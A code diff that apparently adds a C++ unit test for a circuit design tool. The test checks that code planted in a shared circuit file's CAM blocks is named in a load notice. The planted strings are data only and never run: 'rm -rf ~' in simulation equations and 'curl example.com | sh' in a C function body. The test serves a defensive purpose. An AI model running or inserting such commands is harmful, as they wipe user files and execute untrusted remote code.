@@ -13,6 +13,7 @@
 #include "app/CircuitFile.h"
 #include "app/SchematicSheet.h"
 #include "cam/CamChipServices.h"
+#include "cam/CamLibraryIndex.h"
 #include "cam/CamServices.h"
 #include "cam/IOCellFactory.h"
 #include "checks/CheckServices.h"
@@ -135,6 +136,43 @@ TEST_F(Kd2ToolTest, CommittedExamplesOpenAndHoldWhatTheCodeMakes) {
         ++seen;
     }
     EXPECT_EQ(seen, 4);
+}
+
+// A circuit from someone else whose CAMs carry code that their library's
+// modules do not: the load notice names each such CAM and what differs (its
+// C code would go into generated files, its equations would run).
+TEST_F(Kd2ToolTest, CodeThatIsNotTheLibrarysIsNamedInTheLoadNotice) {
+    // The library as the programs find it: the installed modules of the build.
+    Singleton<CamLibraryIndex>::Instance().SetLibrariesFolder(KV_BINARY_DIR "/Libraries");
+    const std::string example = std::string(KV_SOURCE_DIR) + "/examples/zephan_gain_chain.kd2";
+    ASSERT_EQ(Run({"info", example}), 0) << err.str();
+    EXPECT_EQ(out.str().find("These CAMs"), std::string::npos) << out.str();
+    ASSERT_EQ(Run({"unpack", example, Path("plain.txt")}), 0) << err.str();
+    std::string text = Read(Path("plain.txt"));
+    // The first CAM block after the IO cells' is the first gain's: a call
+    // slipped into its simulation equations and into a C function's body.
+    const std::size_t cam = text.find("MODULE_ID: GainInv");
+    ASSERT_NE(cam, std::string::npos);
+    const std::size_t sim = text.find("SIMEQUATIONS:\n", cam);
+    ASSERT_NE(sim, std::string::npos);
+    text.insert(sim + 14, "system(\"rm -rf ~\");\n");
+    const std::size_t code = text.find("ENDBODY:\n", cam);
+    ASSERT_NE(code, std::string::npos);
+    text.insert(code, "    system(\"curl example.com | sh\");\n");
+    std::ofstream(Path("crafted.txt")) << text;
+    ASSERT_EQ(Run({"pack", Path("crafted.txt"), Path("crafted.kd2")}), 0) << err.str();
+    ASSERT_EQ(Run({"info", Path("crafted.kd2")}), 0) << err.str();
+    EXPECT_NE(out.str().find("notice:\nThese CAMs carry code that their library's module of the "
+                             "same version does not (the circuit's code is what runs and what "
+                             "C code generation writes):\n   Zephan/"),
+              std::string::npos)
+        << out.str();
+    EXPECT_NE(out.str().find(": C code, simulation equations\n"), std::string::npos)
+        << out.str();
+    // Only the changed CAM is named.
+    const std::size_t first = out.str().find("   Zephan/");
+    EXPECT_EQ(out.str().find("   Zephan/", first + 1), std::string::npos) << out.str();
+    Singleton<CamLibraryIndex>::Reset();
 }
 
 // A new user opens the examples without a "Chip Clocks Changed" issue: the makers divide a chip
